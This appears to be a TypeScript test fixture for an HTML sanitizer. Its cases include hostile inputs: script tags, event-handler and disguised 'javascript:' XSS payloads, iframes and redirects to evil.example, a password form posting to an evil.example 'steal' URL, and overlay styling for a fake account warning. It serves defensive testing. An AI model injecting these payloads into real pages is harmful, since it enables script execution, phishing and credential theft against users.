// Hostile and ordinary server HTML for `richTextFormat`, checked in a real browser:
// the rendered HTML must match none of `mustNotMatch` and contain every `mustContain`.
export interface RichTextCase {
  name: string
  html: string
  mustNotMatch: RegExp[]
  mustContain: string[]
}

export const richTextCases: RichTextCase[] = [
  {
    name: 'script element',
    html: '<p>前言</p><script>alert(1)</script>',
    mustNotMatch: [/<script/i, /alert\(1\)/],
    mustContain: ['<p>前言</p>'],
  },
  {
    name: 'picture with onerror',
    html: '<img src="x" onerror="alert(1)">',
    mustNotMatch: [/onerror/i, /alert/],
    mustContain: ['<img', 'src="x"'],
  },
  {
    name: 'event handlers on ordinary elements',
    html: '<div onclick="alert(1)" onmouseover="alert(2)">块</div><p onpointerdown=alert(3)>段</p>',
    mustNotMatch: [/\son\w+=/i, /alert/],
    mustContain: ['块', '段'],
  },
  {
    name: 'javascript: link',
    html: '<a href="javascript:alert(1)">点我</a>',
    mustNotMatch: [/javascript:/i],
    mustContain: ['点我'],
  },
  {
    name: 'disguised javascript: links',
    html: '<a href=" JaVaScRiPt:alert(1)">一</a><a href="java&#x09;script:alert(2)">二</a><a href="&#106;avascript:alert(3)">三</a>',
    mustNotMatch: [/script:/i, /alert/],
    mustContain: ['一', '二', '三'],
  },
  {
    name: 'data: page link',
    html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">打开</a>',
    mustNotMatch: [/data:text/i],
    mustContain: ['打开'],
  },
  {
    name: 'iframe',
    html: '<iframe src="https://evil.example/"></iframe><p>正文</p>',
    mustNotMatch: [/<iframe/i, /evil\.example/],
    mustContain: ['<p>正文</p>'],
  },
  {
    name: 'object and embed',
    html: '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/y.swf"><p>留下</p>',
    mustNotMatch: [/<object/i, /<embed/i, /evil\.example/],
    mustContain: ['留下'],
  },
  {
    name: 'style element',
    html: '<style>body{display:none}</style><p>可见</p>',
    mustNotMatch: [/<style/i, /display:\s*none/i],
    mustContain: ['可见'],
  },
  {
    name: 'form and input',
    html: '<form action="https://evil.example/steal"><input name="pwd" type="password"><button>提交</button></form>',
    mustNotMatch: [/<form/i, /<input/i, /<button/i, /evil\.example/],
    mustContain: [],
  },
  {
    name: 'svg with onload',
    html: '<svg onload="alert(1)"><circle r="5"></circle></svg><p>图后</p>',
    mustNotMatch: [/<svg/i, /onload/i, /alert/],
    mustContain: ['图后'],
  },
  {
    name: 'meta refresh and base',
    html: '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/"><p>文</p>',
    mustNotMatch: [/<meta/i, /<base/i, /evil\.example/],
    mustContain: ['文'],
  },
  {
    name: 'ordinary markup survives',
    html: '<h2>标题</h2><p><strong>粗体</strong>和<em>斜体</em></p><ul><li>一</li><li>二</li></ul><p style="text-align: center;">居中</p>',
    mustNotMatch: [],
    mustContain: ['<h2>标题</h2>', '<strong>粗体</strong>', '<em>斜体</em>', '<li>一</li>', '<li>二</li>', 'text-align: center', '居中'],
  },
  {
    name: 'pictures survive and fit the width',
    html: '<p><img src="https://img.example.com/a.png" width="1200" height="800" alt="图一"><img src="/share/images/12.png" alt="图二"></p>',
    mustNotMatch: [/width="1200"/, /height="800"/],
    mustContain: ['src="https://img.example.com/a.png"', 'src="/share/images/12.png"', 'alt="图一"', 'max-width: 100%', 'height: auto'],
  },
  {
    name: 'positioned block keeps its text and look, loses what lifts it out of its box',
    html: '<div style="position:fixed;inset:0;z-index:99999;transform:translateY(-80px);margin:-500px 0 0 -20px;background:#fff;color:#c00;text-align:center;font-size:20px">账号异常</div>',
    mustNotMatch: [/position/i, /z-index/i, /inset|top:|left:/i, /transform/i, /margin-(top|left):\s*-/i],
    mustContain: ['账号异常', 'color: rgb(204, 0, 0)', 'text-align: center', 'font-size: 20px', 'background'],
  },
  {
    name: 'sticky and absolute blocks, a wide table',
    html: '<p style="position:sticky;top:0">粘</p><p style="position:absolute;right:-999px">飞</p><table style="width:900px;position:relative"><tr><td>宽</td></tr></table>',
    mustNotMatch: [/sticky/i, /absolute/i, /top:|right:/i],
    mustContain: ['粘', '飞', 'width:900px;position:relative'],
  },
  {
    name: 'ordinary link survives and opens outside',
    html: '<a href="https://example.com/help">帮助</a>',
    mustNotMatch: [],
    mustContain: ['href="https://example.com/help"', 'target="_blank"', 'rel="noopener noreferrer"', '帮助'],
  },
]
